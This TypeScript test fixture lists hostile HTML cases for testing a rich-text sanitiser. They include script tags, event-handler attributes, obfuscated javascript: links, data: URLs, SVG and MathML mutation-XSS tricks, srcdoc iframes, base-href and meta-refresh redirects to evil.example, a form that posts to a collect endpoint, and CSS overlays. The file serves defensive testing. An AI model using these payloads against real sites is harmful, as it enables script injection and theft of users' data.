/**
 * Operator HTML written to get past a sanitiser, shared by the rich-text component test and
 * the hostile-HTML journey in Chromium. A payload that runs sets `window.__hostile`; one that
 * navigates goes to evil.example.
 */
export interface HostileCase {
  /**
   * Labels the case as a whole. It is not the value a payload leaves behind: the case 'event
   * handlers' holds three payloads, which set 'onerror', 'onclick' and 'over'.
   */
  name: string
  /**
   * The raw input, to be handed over unchanged. Character references stay encoded in the string
   * and are resolved only by an HTML parser: `&#x6a;avascript:` becomes `javascript:`, and
   * `&#x09;` puts a tab inside the scheme. Tidying the markup or decoding it beforehand would lose
   * what such a case tests. A case with neither `keeps` nor `text` names nothing that must
   * survive, so it can only be checked for effects that must not happen.
   */
  html: string
  /** a selector the harmless part of the input still matches after sanitising */
  keeps?: string
  /** text that stays readable */
  text?: string
}

/**
 * Builds the statement a payload runs, as text. Each payload passes its own name, so the value
 * found in `window.__hostile` tells which one ran; when several run, the last one wins. The single
 * quotes let the statement sit inside a double-quoted attribute, and the absence of blanks lets it
 * serve as the unquoted `onerror` value in the noscript payload. Keep names to plain letters and
 * digits, since a quote or a blank would break the markup around them.
 */
const RUN = (name: string) => `window.__hostile='${name}'`

/**
 * Many cases mix harmful and harmless markup, so that a sanitiser which simply drops everything
 * fails too. `keeps` can also state what must be gone: `:not([target])` wants the link without
 * that attribute, and `p[style="color: red"]` matches only if `transform` and `margin-top` were
 * removed from the style while `color:red` stayed and was written back with a blank after the
 * colon. The selector compares the whole attribute text, so a change in how styles are written out
 * breaks it.
 */
export const HOSTILE_HTML: HostileCase[] = [
  { name: 'a script element', html: `<p>说明</p><script>${RUN('script')}</script>`, text: '说明' },
  {
    name: 'event handlers',
    html: `<img src="https://img.example/a.png" onerror="${RUN('onerror')}"><p onclick="${RUN('onclick')}" onmouseover="${RUN('over')}">点我</p>`,
    keeps: 'img[src="https://img.example/a.png"]',
    text: '点我',
  },
  {
    name: 'javascript: links, however written',
    html:
      `<a href="javascript:${RUN('js1')}">一</a><a href="JaVaScRiPt:${RUN('js2')}">二</a>` +
      `<a href=" &#x6a;avascript:${RUN('js3')}">三</a><a href="java&#x09;script:${RUN('js4')}">四</a>` +
      `<a href="vbscript:msgbox(1)">五</a>`,
    text: '一二三四五',
  },
  {
    name: 'data: addresses',
    html:
      `<a href="data:text/html,<script>${RUN('data')}</script>">数据</a>` +
      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN('dataimg')}'/>">`,
    text: '数据',
  },
  {
    name: 'SVG with scripts and links',
    html:
      `<svg onload="${RUN('svg')}"><script>${RUN('svgscript')}</script>` +
      `<a xlink:href="javascript:${RUN('svglink')}"><text x="0" y="20">图</text></a>` +
      `<animate attributeName="href" values="javascript:${RUN('animate')}"/></svg>`,
  },
  {
    name: 'MathML and mutation tricks',
    html:
      `<math><mtext><table><mglyph><style><img src=x onerror="${RUN('mxss')}">` +
      `</style></mglyph></table></mtext></math>` +
      `<noscript><p title="</noscript><img src=x onerror=${RUN('noscript')}>"></p></noscript>` +
      `<template><img src=x onerror="${RUN('template')}"></template>`,
  },
  {
    name: 'a form with an input and a button',
    html:
      '<form action="https://evil.example/collect" method="get"><p>姓名</p>' +
      '<input name="q" value="13800138000" autofocus onfocus="' + RUN('focus') + '">' +
      '<select name="s"><option>甲</option></select><textarea name="t">备注</textarea>' +
      '<button type="submit">提交</button>' +
      `<button formaction="javascript:${RUN('formaction')}">再提交</button></form>`,
    text: '姓名',
  },
  {
    name: 'an image map',
    html:
      '<img src="https://img.example/map.png" usemap="#m" ismap alt="地图">' +
      '<map name="m"><area shape="rect" coords="0,0,4000,4000" href="https://evil.example/area"></map>',
    keeps: 'img[src="https://img.example/map.png"][alt="地图"]',
  },
  { name: 'a base address', html: '<base href="https://evil.example/"><a href="rules.pdf">规则</a>', keeps: 'a[href="rules.pdf"]' },
  { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/meta"><p>更新说明</p>', text: '更新说明' },
  {
    name: 'an overlay positioned over the page',
    html:
      '<div style="position:fixed;z-index:99999;top:0;left:0;width:100vw;height:100vh;background-color:white">盖住</div>' +
      '<p style="transform:translateY(-300px);margin-top:-500px;color:red">上移</p>' +
      '<p style="position :absolute ; inset:0; color: navy">位置</p>' +
      '<p style="background-color:url(https://evil.example/bg.png);color:expression(alert(1))">背景</p>',
    keeps: 'p[style="color: red"]',
    text: '盖住',
  },
  {
    name: 'media that plays by itself',
    html:
      '<video src="https://evil.example/a.mp4" autoplay muted loop playsinline poster="https://evil.example/p.png"></video>' +
      '<audio autoplay src="https://evil.example/a.mp3"></audio>' +
      '<video autoplay muted><source src="https://evil.example/b.mp4"></video><p>视频</p>',
    text: '视频',
  },
  {
    name: 'a link that opens a new window',
    html: '<a href="https://doc.example/rules.pdf" target="_blank" rel="opener" ping="https://evil.example/ping" download>规则</a>',
    keeps: 'a[href="https://doc.example/rules.pdf"]:not([target]):not([ping]):not([download])',
  },
  {
    name: 'frames and embedded objects',
    html:
      '<iframe src="https://evil.example/frame"></iframe>' +
      `<iframe srcdoc="<script>${RUN('srcdoc')}</script>"></iframe>` +
      '<object data="https://evil.example/o.swf"></object><embed src="https://evil.example/e.swf"><p>框</p>',
    text: '框',
  },
  {
    name: 'picture sources to odd schemes',
    html:
      `<img src="https://img.example/b.png" srcset="javascript:${RUN('srcset')} 1x, data:image/png;base64,AAAA 2x">` +
      '<img src="ftp://evil.example/c.png"><img src="blob:https://evil.example/d">',
    keeps: 'img[src="https://img.example/b.png"]:not([srcset])',
  },
  {
    name: 'style sheets and the app’s own classes',
    html:
      '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">' +
      '<div class="van-overlay" id="app" data-v-app>类</div>',
    text: '类',
  },
  {
    name: 'interactive elements',
    html: `<details open ontoggle="${RUN('toggle')}"><summary>展开</summary>内容</details><label for="q">标签</label>`,
    text: '展开',
  },
]

/** Every case in one document, as an upgrade's release notes could hold them. */
export function allHostileHtml(): string {
  // Joins the cases in list order, each in its own section, without their names or expectations.
  // Cases can affect one another here, unlike when tested singly: a `base` element that survived
  // would redirect relative links throughout the document, and a surviving `body{display:none}`
  // would hide every section. New cases join automatically, so give their pictures and links
  // addresses that no other case's `keeps` selector matches.
  return HOSTILE_HTML.map((c) => `<section>${c.html}</section>`).join('')
}
